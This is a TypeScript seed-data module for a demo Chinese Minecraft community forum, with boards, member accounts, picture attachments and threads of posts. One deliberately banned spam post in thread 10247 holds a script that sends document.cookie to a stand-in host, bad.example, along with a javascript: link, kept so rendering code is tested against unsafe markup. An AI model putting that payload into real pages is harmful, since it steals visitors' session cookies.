/*
 * Holds the fixed starting content of the forum as plain data: boards, accounts, pictures,
 * attachments and threads with their posts. The records point at each other by number, with `fid`
 * joining threads to boards, `authorid` joining posts to accounts and `aid` joining picture markup
 * to attachments, so a number has to change in all its places together. Almost everything is
 * literal; only the replies of one long thread are computed, by a loop with no randomness, which
 * gives the same floors on each load. The arrays are built once, when the module loads, so the
 * constants and helpers that the thread list uses stand above it. Threads from `seed_special` are
 * appended at the end of that list, and `seed_posts.ts` draws its authors from the accounts here.
 */
import { specialSeedThreads } from './seed_special';

// Seed content of the demo forum: a small Minecraft community. Times are seconds before the forum
// starts, so the content always looks recent. Post HTML may use `{site}`, the forum's base address
// ("https://forum.test:8443/"), filled in when the post is served.

/** Password of every seeded account; a setting so a run can choose its own. */
export const demoPassword = process.env.VRN_DEMO_PASSWORD ?? 'mc123456';

/** The site's main credit, as named in the `me` record. */
export const mainCredit = { id: 2, title: '金粒', unit: '粒' } as const;

/**
 * Threads refer to a board through `fid` alone, so a board removed from the list leaves its
 * threads pointing at nothing. None of the entries below sets `postGroup`, which means readers
 * have to cope with it being undefined.
 */
export interface SeedBoard {
  fid: number;
  name: string;
  description: string;
  /** Posts today, as the board list shows it. */
  todayposts: number;
  /** Group id that may start threads; 0 or absent = every member allowed to post. */
  postGroup?: number;
}

/**
 * Kept as an optional part of an account. Of the accounts here only uid 1002 has one, so it is the
 * record to use when the question step has to be exercised.
 */
export interface SeedQuestion {
  /** 1..7, the forum's fixed list of security questions. */
  id: number;
  answer: string;
}

/**
 * One account as its profile shows it. The figures are stored, not computed: uid 1001 claims 311
 * posts although far fewer are seeded, so adding a thread or post elsewhere does not move any
 * counter here.
 */
export interface SeedUser {
  /**
   * Key that posts and threads store as `authorid`. The value also sorts accounts into two kinds:
   * `seed_posts.ts` takes uid 1000 and above as the pool of random repliers, so the staff accounts
   * 1 to 3 are not drawn from it.
   */
  uid: number;
  /**
   * Must stay unique and match the names in the feed rows: `seed_posts.ts` finds a row's last
   * poster by this text, takes the first match, and silently keeps a randomly drawn author when
   * there is none.
   */
  username: string;
  email: string;
  groupid: number;
  group: string;
  /**
   * CSS colour of the group name, or an empty string for the ordinary member groups, which have no
   * colour of their own.
   */
  groupcolor: string;
  /**
   * Equals `groupid` for the staff accounts (1, 2 and 3) and is 0 for everyone else, including the
   * muted account in group 4. A low `groupid` alone therefore does not mark staff.
   */
  adminid: number;
  /** Total credits (积分). */
  credits: number;
  /** Balance of the main credit (金粒). */
  credit: number;
  /**
   * Age in seconds, not a date: `2100 * day` is 181,440,000 seconds before the start. It has to be
   * larger than `lastvisitAgo`, or the account would have visited before it was registered.
   */
  regdateAgo: number;
  lastvisitAgo: number;
  posts: number;
  threads: number;
  follower: number;
  following: number;
  newpm: number;
  newprompt: number;
  /**
   * Set by hand and not derived from `lastvisitAgo`. The entries keep the two in step: accounts
   * marked online were last seen at most 5,400 seconds ago, the others at least 7,200, so change
   * both together.
   */
  online: boolean;
  /**
   * Signature as HTML, with an empty string for an account that has none.
   */
  sightml: string;
  /**
   * Label and value pairs in an array, so their order is kept and a label could occur twice. An
   * account with nothing to show has an empty array, not a missing field.
   */
  profile: Array<{ k: string; v: string }>;
  medals: Array<{ id: number; name: string; desc: string }>;
  question?: SeedQuestion;
  /** Hue of the generated avatar picture. */
  hue: number;
}

/**
 * Describes a file without holding its content. A picture shown inside a post needs its record
 * twice: once through `imgTag` in the message and once in the post's `attachments`.
 */
export interface SeedAttachment {
  /**
   * Unique among attachments, because `imgTag` turns it into an element id: 8801 becomes
   * `aimg_8801`, and two files with one number would give a page duplicate ids.
   */
  aid: number;
  /**
   * Display name, which may differ from the file name in `path`. The water town picture has a
   * Chinese name here and an ASCII path, and only the path goes into the URL.
   */
  name: string;
  /** Path under /data/attachment/. */
  path: string;
  image: boolean;
  bytes: number;
  downloads: number;
  /**
   * Cost in the main credit, 0 for free. The text of the texture pack post repeats its price of 5
   * in words, so the two have to be changed together.
   */
  price: number;
}

/**
 * A post has no floor number of its own; its place in the thread's `posts` array is the only order
 * recorded. The optional fields are left out instead of being filled with defaults, so a reader
 * must treat each of them as possibly undefined.
 */
export interface SeedPost {
  pid: number;
  authorid: number;
  /**
   * Seconds before the start, so a larger value is an older post. Within each thread written here
   * the values fall from the first post to the last, and a new reply has to keep to that to appear
   * after the one it answers.
   */
  ago: number;
  /**
   * HTML exactly as written, with no escaping or filtering at this point. One banned post in
   * thread 10247 holds a script element and a `javascript:` link, so code that displays messages
   * cannot assume harmless markup.
   */
  message: string;
  attachments?: SeedAttachment[];
  /**
   * Set on two posts, both by the muted uid 1006. Such a post stays in the array with its full
   * message, so it still takes up a floor, and hiding the text is left to whatever serves it.
   */
  banned?: boolean;
  from?: string;
  /**
   * In the posts written here, `device` appears only together with `from: 'App'`. `location` can
   * be missing even then, as in the opening post of thread 10241.
   */
  device?: string;
  location?: string;
  support?: number;
}

/**
 * Carries no reply count and no date; both have to be taken from `posts`. Its `authorid` repeats
 * that of the first post, and the two agree in each thread below, so changing the starter means
 * editing both.
 */
export interface SeedThread {
  /**
   * Unique across the forum, which includes the numbers `seed_posts.ts` claims for its generated
   * threads, such as 123 to 125 and 20,001. Some are also written into post text: thread 10242
   * links to `thread-10249-1-1.html`, which breaks if 10249 is renumbered.
   */
  tid: number;
  fid: number;
  subject: string;
  authorid: number;
  views: number;
  digest: number;
  /**
   * 0 for ordinary threads. Three threads below have other values: 3 and 2 in the announcement
   * board, and 1 for the sugar cane tutorial.
   */
  displayorder: number;
  /**
   * A closed thread may still have replies, as 10248 does, so this flag says nothing about the
   * length of `posts`.
   */
  closed: boolean;
  typename: string;
  recommend_add: number;
  /**
   * The opening post comes first and the replies follow in time order. The list needs at least
   * that one post, since the thread has no other source for its text.
   */
  posts: SeedPost[];
  /** The thread's quick overview, when it has one. */
  aisum?: Record<string, unknown>;
}

/** A picture the forum serves at a fixed path (smilies, logo, attachments). */
export interface SeedImage {
  /**
   * Starts with a slash, while markup writes `{site}static/...` without one, because the base
   * address already ends in a slash. Both forms have to name the same file or the picture is not
   * found.
   */
  path: string;
  /**
   * Pixel size. For an attachment shown in a post it should match the width handed to `imgTag`.
   * The thumbnail keeps the ratio of its picture: 800 by 450 scaled to a width of 300 gives
   * 168.75, entered as 169.
   */
  width: number;
  height: number;
  /**
   * The record holds a size and a hue but no pixels, so this is all that tells apart two pictures
   * of equal size.
   */
  hue: number;
}

/**
 * The descriptions and today's counts of these seven boards are written out again in
 * `seed_boards.ts`. Nothing links the two copies, so an edit here must be repeated there or the
 * two lists will disagree.
 */
export const seedBoards: SeedBoard[] = [
  { fid: 2, name: '站务公告', description: '论坛公告、版规与活动通知，发帖前请先看看这里', todayposts: 3 },
  { fid: 36, name: '原版生存', description: '原版生存心得、种子分享与生存日记', todayposts: 58 },
  { fid: 37, name: '红石科技', description: '红石电路、生电机器与自动化农场', todayposts: 41 },
  { fid: 38, name: '建筑展示', description: '晒出你的建筑作品，交流建筑技巧与配色', todayposts: 27 },
  { fid: 39, name: '模组讨论', description: 'Forge / Fabric / NeoForge 模组推荐与问题求助', todayposts: 36 },
  { fid: 40, name: '服务器宣传', description: '服务器招人与宣传，请遵守宣传版规', todayposts: 12 },
  { fid: 41, name: '资源分享', description: '材质包、光影、地图、数据包与种子', todayposts: 19 },
];

/**
 * Seconds in a day, the unit of the `ago` fields. `12 * day - 600` is 1,036,200 seconds, a reply
 * ten minutes after a post made `12 * day` ago.
 */
const day = 86400;

/**
 * The order and number of the members matter beyond this list. `seed_posts.ts` picks repliers by a
 * random index into the accounts from uid 1000 up, so inserting, removing or moving one changes
 * who wrote the generated floors although the random seed is fixed. Several uids, such as 1001 to
 * 1005, are also written directly into posts and must continue to exist.
 */
export const seedUsers: SeedUser[] = [
  {
    uid: 1,
    username: '砚舟',
    email: 'admin@yanzhou.example',
    groupid: 1,
    group: '管理员',
    groupcolor: '#FF0000',
    adminid: 1,
    credits: 52810,
    credit: 99999,
    regdateAgo: 2100 * day,
    lastvisitAgo: 600,
    posts: 3210,
    threads: 186,
    follower: 4820,
    following: 12,
    newpm: 0,
    newprompt: 2,
    online: true,
    sightml: '<p>砚舟论坛，和你一起把方块堆成世界。</p>',
    profile: [
      { k: '性别', v: '保密' },
      { k: '个人主页', v: 'https://yanzhou.example' },
    ],
    medals: [{ id: 1, name: '开荒元老', desc: '论坛开站时就在的人' }],
    hue: 210,
  },
  {
    uid: 2,
    username: '青石板',
    email: 'qingshi@yanzhou.example',
    groupid: 2,
    group: '超级版主',
    groupcolor: '#0000FF',
    adminid: 2,
    credits: 18260,
    credit: 6120,
    regdateAgo: 1800 * day,
    lastvisitAgo: 3 * 3600,
    posts: 5402,
    threads: 233,
    follower: 1320,
    following: 88,
    newpm: 1,
    newprompt: 0,
    online: false,
    sightml: '<p>版规看三遍，发帖不迷路。</p>',
    profile: [{ k: '来自', v: '浙江 杭州' }],
    medals: [{ id: 2, name: '优秀版主', desc: '年度优秀版主' }],
    hue: 150,
  },
  {
    uid: 3,
    username: '红石小匠',
    email: 'redstone@yanzhou.example',
    groupid: 3,
    group: '版主',
    groupcolor: '#009900',
    adminid: 3,
    credits: 9630,
    credit: 2388,
    regdateAgo: 1500 * day,
    lastvisitAgo: 1800,
    posts: 2177,
    threads: 96,
    follower: 2210,
    following: 40,
    newpm: 0,
    newprompt: 5,
    online: true,
    sightml: '<p>一格红石，一个世界。<strong>投影文件见资源区</strong></p>',
    profile: [{ k: '来自', v: '广东 深圳' }],
    medals: [{ id: 3, name: '红石大师', desc: '红石科技区精华作者' }],
    hue: 0,
  },
  {
    uid: 1001,
    username: '苦力怕不怕',
    email: 'creeper@example.net',
    groupid: 11,
    group: '注册会员',
    groupcolor: '',
    adminid: 0,
    credits: 236,
    credit: 158,
    regdateAgo: 400 * day,
    lastvisitAgo: 7200,
    posts: 311,
    threads: 14,
    follower: 23,
    following: 57,
    newpm: 2,
    newprompt: 3,
    online: false,
    sightml: '',
    profile: [{ k: '来自', v: '四川 成都' }],
    medals: [],
    hue: 110,
  },
  {
    uid: 1002,
    username: '末影珍珠',
    email: 'ender@example.net',
    groupid: 12,
    group: '中级会员',
    groupcolor: '',
    adminid: 0,
    credits: 812,
    credit: 430,
    regdateAgo: 700 * day,
    lastvisitAgo: 86400,
    posts: 904,
    threads: 37,
    follower: 140,
    following: 66,
    newpm: 0,
    newprompt: 0,
    online: false,
    sightml: '<p>末地城是我家，潜影贝靠大家。</p>',
    profile: [{ k: '来自', v: '北京' }],
    medals: [],
    question: { id: 1, answer: '小兰' },
    hue: 280,
  },
  {
    uid: 1003,
    username: '村民交易所',
    email: 'villager@example.net',
    groupid: 13,
    group: '高级会员',
    groupcolor: '',
    adminid: 0,
    credits: 2140,
    credit: 1236,
    regdateAgo: 900 * day,
    lastvisitAgo: 5400,
    posts: 1630,
    threads: 82,
    follower: 512,
    following: 31,
    newpm: 0,
    newprompt: 1,
    online: true,
    sightml: '<p>绿宝石换一切，价格公道童叟无欺。</p>',
    profile: [{ k: '来自', v: '江苏 苏州' }],
    medals: [{ id: 4, name: '建筑达人', desc: '建筑展示区精华作者' }],
    hue: 30,
  },
  {
    uid: 1004,
    username: '下界合金锄',
    email: 'hoe@example.net',
    groupid: 10,
    group: '新手上路',
    groupcolor: '',
    adminid: 0,
    credits: 12,
    credit: 8,
    regdateAgo: 20 * day,
    lastvisitAgo: 300,
    posts: 9,
    threads: 2,
    follower: 0,
    following: 4,
    newpm: 0,
    newprompt: 0,
    online: true,
    sightml: '',
    profile: [],
    medals: [],
    hue: 330,
  },
  {
    uid: 1005,
    username: '铁傀儡守夜人',
    email: 'golem@example.net',
    groupid: 14,
    group: '金牌会员',
    groupcolor: '',
    adminid: 0,
    credits: 5320,
    credit: 2970,
    regdateAgo: 1200 * day,
    lastvisitAgo: 20 * 3600,
    posts: 2803,
    threads: 120,
    follower: 890,
    following: 102,
    newpm: 0,
    newprompt: 0,
    online: false,
    sightml: '<p>青柠服服主，欢迎来玩。</p>',
    profile: [{ k: '来自', v: '湖北 武汉' }],
    medals: [],
    hue: 60,
  },
  {
    uid: 1006,
    username: '凋零玫瑰',
    email: 'wither@example.net',
    groupid: 4,
    group: '禁止发言',
    groupcolor: '#999999',
    adminid: 0,
    credits: -20,
    credit: 0,
    regdateAgo: 90 * day,
    lastvisitAgo: 30 * day,
    posts: 41,
    threads: 6,
    follower: 1,
    following: 0,
    newpm: 0,
    newprompt: 0,
    online: false,
    sightml: '',
    profile: [],
    medals: [],
    hue: 0,
  },
];

/**
 * Ready-made markup to be joined into messages, with `{site}` left in as literal text. It has to
 * be initialised before `seedThreads`: the function that builds the log floors is hoisted, but
 * this constant is not, and reading it too early would throw while the module loads.
 */
const smile = '<img src="{site}static/image/smiley/mc/smile.png" smilieid="1" border="0" alt="" />';
const creeper = '<img src="{site}static/image/smiley/mc/creeper.png" smilieid="2" border="0" alt="" />';

/**
 * Each picture that markup refers to needs an entry here under its exact path. The three picture
 * attachments appear as `/data/attachment/` plus their `path`, with widths of 800, 1280 and 960.
 */
export const seedImages: SeedImage[] = [
  { path: '/static/image/common/logo.png', width: 240, height: 60, hue: 200 },
  { path: '/static/image/common/medal1.png', width: 32, height: 32, hue: 45 },
  { path: '/static/image/common/medal2.png', width: 32, height: 32, hue: 200 },
  { path: '/static/image/common/medal3.png', width: 32, height: 32, hue: 0 },
  { path: '/static/image/common/medal4.png', width: 32, height: 32, hue: 30 },
  { path: '/static/image/magic/highlight.png', width: 64, height: 64, hue: 320 },
  { path: '/static/image/magic/stick.png', width: 64, height: 64, hue: 15 },
  { path: '/static/image/magic/namepost.png', width: 64, height: 64, hue: 180 },
  { path: '/static/image/magic/money.png', width: 64, height: 64, hue: 50 },
  { path: '/static/image/medal/1.png', width: 64, height: 64, hue: 0 },
  { path: '/static/image/medal/2.png', width: 64, height: 64, hue: 40 },
  { path: '/static/image/medal/3.png', width: 64, height: 64, hue: 90 },
  { path: '/static/image/medal/4.png', width: 64, height: 64, hue: 160 },
  { path: '/static/image/medal/5.png', width: 64, height: 64, hue: 220 },
  { path: '/static/image/medal/6.png', width: 64, height: 64, hue: 300 },
  { path: '/static/image/medal/7.png', width: 64, height: 64, hue: 20 },
  { path: '/static/image/medal/8.png', width: 64, height: 64, hue: 260 },
  { path: '/static/image/medal/9.png', width: 64, height: 64, hue: 120 },
  { path: '/static/image/pendant/1.png', width: 96, height: 96, hue: 0 },
  { path: '/static/image/pendant/2.png', width: 96, height: 96, hue: 120 },
  { path: '/static/image/pendant/3.png', width: 96, height: 96, hue: 210 },
  { path: '/static/image/pendant/4.png', width: 96, height: 96, hue: 45 },
  { path: '/static/image/pendant/5.png', width: 96, height: 96, hue: 280 },
  { path: '/static/image/smiley/mc/smile.png', width: 24, height: 24, hue: 50 },
  { path: '/static/image/smiley/mc/creeper.png', width: 24, height: 24, hue: 120 },
  { path: '/data/attachment/forum/202406/18/trial_chamber_vault.png', width: 800, height: 450, hue: 25 },
  {
    path: '/data/attachment/forum/202406/18/trial_chamber_vault.thumb.png',
    width: 300,
    height: 169,
    hue: 25,
  },
  { path: '/data/attachment/forum/202405/02/jiangnan_water_town.png', width: 1280, height: 720, hue: 190 },
  { path: '/data/attachment/forum/202405/02/jiangnan_bridge.png', width: 960, height: 540, hue: 170 },
  { path: '/data/attachment/common/ad/summer_event_banner.png', width: 1200, height: 200, hue: 140 },
  { path: '/data/attachment/common/cover/villager.png', width: 960, height: 400, hue: 110 },
  { path: '/data/attachment/common/cover/end.png', width: 960, height: 400, hue: 270 },
  { path: '/data/attachment/common/cover/admin.png', width: 960, height: 400, hue: 200 },
];

/**
 * The same object goes into the markup and the attachment list of thread 10240, so the two cannot
 * drift apart. `seed_posts.ts` keeps its own copy of this record and the next two, along with
 * their widths, and those have to be updated by hand.
 */
const vaultImage: SeedAttachment = {
  aid: 8801,
  name: 'trial_chamber_vault.png',
  path: 'forum/202406/18/trial_chamber_vault.png',
  image: true,
  bytes: 286_720,
  downloads: 64,
  price: 0,
};
const waterTown: SeedAttachment = {
  aid: 8802,
  name: '江南水乡全景.png',
  path: 'forum/202405/02/jiangnan_water_town.png',
  image: true,
  bytes: 1_048_576,
  downloads: 312,
  price: 0,
};
const bridge: SeedAttachment = {
  aid: 8803,
  name: '石拱桥.png',
  path: 'forum/202405/02/jiangnan_bridge.png',
  image: true,
  bytes: 734_003,
  downloads: 205,
  price: 0,
};
/**
 * The one record here with `image: false`. It is listed in a post's `attachments` only and is
 * never passed to `imgTag`, which would produce an image element pointing at a zip file.
 */
const texturePack: SeedAttachment = {
  aid: 8804,
  name: 'YuanZhi-16x-v3.2.zip',
  path: 'forum/202404/11/YuanZhi-16x-v3.2.zip',
  image: false,
  bytes: 12_582_912,
  downloads: 3_411,
  price: 5,
};

/**
 * Builds the forum's markup for a picture inside a post. The width is a parameter because the
 * attachment record has no dimensions. `{site}` has no dollar sign, so the template literal leaves
 * it untouched for later replacement, while the `${...}` parts are filled in now. For the vault
 * picture at 800 this gives id `aimg_8801` and a source of
 * `{site}data/attachment/forum/202406/18/trial_chamber_vault.png`. Name and path are inserted
 * unescaped, so a double quote in either would break the attributes.
 */
function imgTag(a: SeedAttachment, width: number): string {
  return (
    `<ignore_js_op><img id="aimg_${a.aid}" aid="${a.aid}" src="{site}data/attachment/${a.path}" ` +
    `zoomfile="{site}data/attachment/${a.path}" class="zoom" width="${width}" alt="${a.name}" /></ignore_js_op>`
  );
}

/** Floors of the long building log, so the thread spans several pages. */
function buildLogFloors(): SeedPost[] {
  // Six names for a cycle of six floors. The last, 1002, is the thread's starter and falls exactly
  // on the update floors, so the starter posts no ordinary reply in between.
  const authors = [1001, 1003, 1004, 1005, 2, 1002];
  // Ten texts against six authors: a pairing of author and text would recur only after 30 floors,
  // the least common multiple, so none repeats within the 24 made here.
  const lines = [
    '前排围观，末影龙表示很慌 ' + smile,
    '潜影贝农场做了吗？想抄作业',
    '这配色绝了，紫珀块配末地石砖原来这么好看',
    '楼主用的什么光影？截图好舒服',
    '每天来催更 ' + creeper,
    '请问鞘翅是怎么批量拿的，末地船一艘一艘找吗',
    '大佬收徒吗，管饭那种',
    '末地城的塔顶改成观景台这个思路好',
    '已收藏，等完工了出个存档吧',
    '支持一下，建筑区好久没看到这么大的工程了',
  ];
  const floors: SeedPost[] = [];
  // With the opening post written in `seedThreads` the thread has 25 posts. Raising the count is
  // limited by the times below: floor 30 would have an `ago` of 0 and later ones would lie in the
  // future.
  for (let i = 0; i < 24; i++) {
    // The remainder keeps the index inside the array, so the fallback is reached only if the list
    // were emptied; it also gives the value a plain number type under strict index checks.
    const author = authors[i % authors.length] ?? 1001;
    const text = lines[i % lines.length] ?? '';
    // Every sixth floor is a progress report in place of a stock reply. The test holds for i = 5,
    // 11, 17 and 23, where i + 1 is a multiple of 6, so the division gives the whole numbers 1 to
    // 4 for both the update and the tower.
    const update =
      i % 6 === 5
        ? `<strong>【第 ${(i + 1) / 6} 次更新】</strong><br />今天把第 ${(i + 1) / 6} 座塔的内部掏空了，做成了旋转楼梯。`
        : text;
    // Ids run from 200,500 to 200,523, directly after the opening post's 200,499 and below the
    // next thread's 200,600. Times step down by an hour, from 30 hours ago for the first floor to
    // 7 for the last, which keeps them all later than the opening post at 31 hours. The author
    // test repeats the one for the text, so an update stays with 1002 even if the author list is
    // changed.
    floors.push({
      pid: 200_500 + i,
      authorid: i % 6 === 5 ? 1002 : author,
      ago: (30 - i) * 3600,
      message: update,
    });
  }
  return floors;
}

/**
 * Evaluated at load, including the call that builds the log floors. Two threads carry `aisum`, one
 * in state `ready` with text and one `idle` with the same keys but empty values; the others
 * written here omit it, so a reader meets three cases. Times quoted inside messages, such as "12
 * 天前" in thread 10231, are fixed text and do not follow a change to `ago`.
 */
export const seedThreads: SeedThread[] = [
  {
    tid: 10231,
    fid: 2,
    subject: '【公告】砚舟论坛 App 测试版开放下载',
    authorid: 1,
    views: 18_220,
    digest: 0,
    displayorder: 3,
    closed: false,
    typename: '公告',
    recommend_add: 512,
    posts: [
      {
        pid: 200_001,
        authorid: 1,
        ago: 12 * day,
        message:
          '各位砚友：<br /><br />砚舟论坛官方 App 测试版今天开放下载啦！支持<strong>看帖、回帖、私信、签到</strong>，还有全新的阿棠助手。<br />' +
          '遇到问题请在本帖回复，附上机型和系统版本。<br /><br /><font color="#ff0000">注意：测试版数据可能会清空，请勿用于重要操作。</font>',
        from: '网页版',
      },
      {
        pid: 200_002,
        authorid: 1001,
        ago: 12 * day - 600,
        message: '沙发！终于有 App 了 ' + smile,
        from: 'App',
        device: 'Xiaomi 14',
        location: '四川',
      },
      {
        pid: 200_003,
        authorid: 1003,
        ago: 11 * day,
        message:
          '<div class="quote"><blockquote><font size="2"><font color="#999999">苦力怕不怕 发表于 12 天前</font></font><br />' +
          '沙发！终于有 App 了</blockquote></div><br />楼上手速可以，我来反馈一个：夜间模式下签到页字看不清。',
        from: 'App',
        device: 'HUAWEI Mate 60',
        location: '江苏',
      },
    ],
  },
  {
    tid: 10232,
    fid: 2,
    subject: '版规（2024 修订版）：发帖前请先阅读',
    authorid: 2,
    views: 9_804,
    digest: 0,
    displayorder: 2,
    closed: true,
    typename: '版规',
    recommend_add: 120,
    posts: [
      {
        pid: 200_010,
        authorid: 2,
        ago: 60 * day,
        message:
          '<i class="pstatus"> 本帖最后由 青石板 于 2024-3-2 10:21 编辑 </i><br /><br />' +
          '<strong>一、发帖规范</strong><br />1. 标题写清楚版本和问题，例如「1.20.1 Forge 进服崩溃」。<br />' +
          '2. 求助帖请附上日志，使用代码框。<br /><br /><strong>二、禁止内容</strong><br />' +
          '1. 禁止发布盗版客户端与外挂。<br />2. 禁止人身攻击、引战。<br /><br />违者视情节扣除金粒或禁言。',
      },
    ],
  },
  {
    tid: 10240,
    fid: 36,
    subject: '1.21 生存第 100 天：终于打通了试炼密室',
    authorid: 1001,
    views: 2_316,
    digest: 0,
    displayorder: 0,
    closed: false,
    typename: '生存日记',
    recommend_add: 46,
    posts: [
      {
        pid: 200_100,
        authorid: 1001,
        ago: 2 * day,
        message:
          '生存第 100 天，终于把家附近的试炼密室清完了！<br />宝库开出了一把重锤，旋风人真的难打 ' +
          creeper +
          '<br /><br />' +
          imgTag(vaultImage, 800) +
          '<br /><br />下一步打算去找古城，有没有一起的？',
        attachments: [vaultImage],
        from: 'App',
        device: 'Xiaomi 14',
        location: '四川',
      },
      {
        pid: 200_101,
        authorid: 1004,
        ago: 2 * day - 1800,
        message: '重锤！羡慕了，我宝库开了三次都是绿宝石',
      },
      { pid: 200_102, authorid: 1005, ago: 2 * day - 3600, message: '古城记得带够羊毛，别惊动监守者。' },
      {
        pid: 200_103,
        authorid: 1006,
        ago: 2 * day - 7200,
        message: '加群领取免费正版账号 →→→',
        banned: true,
      },
      { pid: 200_104, authorid: 1001, ago: day, message: '谢谢提醒，已经准备了两组羊毛 ' + smile },
    ],
  },
  {
    tid: 10241,
    fid: 36,
    subject: '萌新求助：第一晚被苦力怕炸了家怎么办',
    authorid: 1004,
    views: 612,
    digest: 0,
    displayorder: 0,
    closed: false,
    typename: '求助',
    recommend_add: 3,
    posts: [
      {
        pid: 200_120,
        authorid: 1004,
        ago: 5 * 3600,
        message:
          '第一天晚上刚搭好的小木屋，一开门就被苦力怕炸了个大洞，床也没了……<br />大家第一晚都是怎么过的？',
        from: 'App',
        device: 'vivo X100',
      },
      {
        pid: 200_121,
        authorid: 1003,
        ago: 4 * 3600,
        message:
          '第一晚最稳的办法：往地下挖三格，头顶盖上方块，等天亮。<br />有羊的话先剪羊毛做床，直接睡过去。',
      },
      {
        pid: 200_122,
        authorid: 3,
        ago: 3 * 3600,
        message: '门口放一圈火把，怪就刷不到门口了。苦力怕靠近会有嘶嘶声，听到就后退。',
      },
    ],
  },
  {
    tid: 10242,
    fid: 37,
    subject: '【教程】全自动甘蔗机，一个侦测器搞定',
    authorid: 3,
    views: 15_430,
    digest: 2,
    displayorder: 1,
    closed: false,
    typename: '教程',
    recommend_add: 880,
    posts: [
      {
        pid: 200_140,
        authorid: 3,
        ago: 20 * day,
        message:
          '这期讲一个最简单的全自动甘蔗机，材料：<strong>侦测器 ×1、活塞 ×1、漏斗 ×2、箱子 ×1</strong>。<br /><br />' +
          '<div class="blockcode"><div id="code_a1"><ol><li>第一层：水 + 沙子 + 甘蔗<br /></li>' +
          '<li>第二层：侦测器朝向甘蔗，后面接活塞<br /></li><li>底部：漏斗矿车收集<br /></li></ol></div></div>' +
          '原理：甘蔗长到第二格时侦测器输出信号，活塞推断甘蔗，掉落物被漏斗收走。<br />' +
          '投影文件放在 <a href="{site}thread-10249-1-1.html" target="_blank">资源区</a>。',
        support: 412,
      },
      {
        pid: 200_141,
        authorid: 1005,
        ago: 19 * day,
        message: '实测 1.21 可用，一小时大概 900 根。',
      },
      {
        pid: 200_142,
        authorid: 1001,
        ago: 18 * day,
        message:
          '<div class="quote"><blockquote>实测 1.21 可用，一小时大概 900 根。</blockquote></div><br />我做出来只有一半，是不是区块没加载？',
      },
    ],
    aisum: {
      state: 'ready',
      auto: 0,
      stale: 0,
      can_retry: 0,
      can_force: 1,
      headline: '一个侦测器做全自动甘蔗机',
      summary: '楼主介绍了用侦测器、活塞和漏斗搭建的甘蔗机，原理是侦测甘蔗生长后推断收集。',
      updated_text: '3 天前',
      downloads: ['投影文件在资源区帖子里下载'],
      notices: ['产量受区块加载影响'],
      links: [],
      attachments: [],
    },
  },
  {
    tid: 10243,
    fid: 37,
    subject: '刷铁机效率测试：村民数量与产量的关系',
    authorid: 1005,
    views: 4_127,
    digest: 1,
    displayorder: 0,
    closed: false,
    typename: '测试',
    recommend_add: 132,
    posts: [
      {
        pid: 200_160,
        authorid: 1005,
        ago: 9 * day,
        message:
          '测试环境：1.21 Java 版，困难难度，单区块。<br /><table cellspacing="0" class="t_table">' +
          '<tr><td>村民数</td><td>每小时铁锭</td></tr><tr><td>3</td><td>约 330</td></tr>' +
          '<tr><td>10</td><td>约 340</td></tr><tr><td>20</td><td>约 345</td></tr></table>' +
          '结论：村民超过 3 个之后几乎没有提升，别再塞村民了 ' +
          smile,
      },
      { pid: 200_161, authorid: 3, ago: 8 * day, message: '数据很扎实，加精了。' },
    ],
  },
  {
    tid: 10244,
    fid: 38,
    subject: '花了三个月，复刻了一座江南水乡',
    authorid: 1003,
    views: 7_902,
    digest: 1,
    displayorder: 0,
    closed: false,
    typename: '原创建筑',
    recommend_add: 654,
    posts: [
      {
        pid: 200_180,
        authorid: 1003,
        ago: 6 * day,
        message:
          '白墙黛瓦，小桥流水。整体用了白色混凝土、深板岩砖和云杉木。<br /><br />' +
          imgTag(waterTown, 1280) +
          '<br /><br />' +
          imgTag(bridge, 960) +
          '<br /><br />存档暂时不放，等修完细节再说。',
        attachments: [waterTown, bridge],
        from: 'App',
        device: 'HUAWEI Mate 60',
        location: '江苏',
      },
      { pid: 200_181, authorid: 1002, ago: 6 * day - 3000, message: '这屋檐的弧度怎么做的？求教程！' },
      {
        pid: 200_182,
        authorid: 1003,
        ago: 5 * day,
        message: '屋檐是楼梯 + 台阶交替，转角用活板门补。过两天出个细节帖。',
      },
    ],
  },
  {
    tid: 10245,
    fid: 38,
    subject: '末地城改造计划（持续更新）',
    authorid: 1002,
    views: 3_388,
    digest: 0,
    displayorder: 0,
    closed: false,
    typename: '建筑日志',
    recommend_add: 97,
    posts: [
      {
        pid: 200_499,
        authorid: 1002,
        ago: 31 * 3600,
        message: '开个坑：把主岛附近的六座末地城连起来，改造成一座空中城市。<br />每周更新一次进度。',
      },
      ...buildLogFloors(),
    ],
  },
  {
    tid: 10246,
    fid: 39,
    subject: 'Fabric 1.21 性能优化模组整合推荐',
    authorid: 1004,
    views: 5_620,
    digest: 0,
    displayorder: 0,
    closed: false,
    typename: '推荐',
    recommend_add: 210,
    posts: [
      {
        pid: 200_600,
        authorid: 1004,
        ago: 3 * day,
        message:
          '自用的优化组合，帧数翻倍：<br /><ul><li>Sodium（渲染优化）</li><li>Lithium（逻辑优化）</li>' +
          '<li>FerriteCore（内存优化）</li></ul>下载请认准 ' +
          '<a href="https://modrinth.example/mod/sodium" target="_blank">官方页面</a>，不要用来路不明的整合包。',
      },
      { pid: 200_601, authorid: 1005, ago: 3 * day - 1200, message: '再加一个 ModernFix，启动快很多。' },
    ],
    aisum: {
      state: 'idle',
      auto: 1,
      stale: 0,
      can_retry: 0,
      can_force: 0,
      headline: '',
      summary: '',
      updated_text: '',
      downloads: [],
      notices: [],
      links: [],
      attachments: [],
    },
  },
  {
    tid: 10247,
    fid: 39,
    subject: '装了光影之后进游戏黑屏，求大佬看看日志',
    authorid: 1001,
    views: 980,
    digest: 0,
    displayorder: 0,
    closed: false,
    typename: '求助',
    recommend_add: 1,
    posts: [
      {
        pid: 200_620,
        authorid: 1001,
        ago: 8 * 3600,
        message:
          '装了 Iris 和光影包之后，进世界就黑屏，只能听到声音。日志如下：<br />' +
          '<div class="blockcode"><div><ol><li>[Render thread/ERROR]: Failed to create shader program<br /></li>' +
          '<li>GL_INVALID_OPERATION in glLinkProgram<br /></li></ol></div></div>',
      },
      {
        pid: 200_621,
        authorid: 1006,
        ago: 7 * 3600,
        message:
          '试试这个修复工具<script>document.location="https://bad.example/steal?c="+document.cookie</script>' +
          '<a href="javascript:alert(1)" onclick="alert(2)">点我下载</a>',
        banned: true,
      },
      {
        pid: 200_622,
        authorid: 3,
        ago: 6 * 3600,
        message: '楼上是广告，已处理。你的显卡驱动太老了，更新一下驱动再试；另外光影设置里先关掉阴影。',
      },
    ],
  },
  {
    tid: 10248,
    fid: 40,
    subject: '【生存】青柠服 纯净生存 招募长期玩家',
    authorid: 1005,
    views: 1_430,
    digest: 0,
    displayorder: 0,
    closed: true,
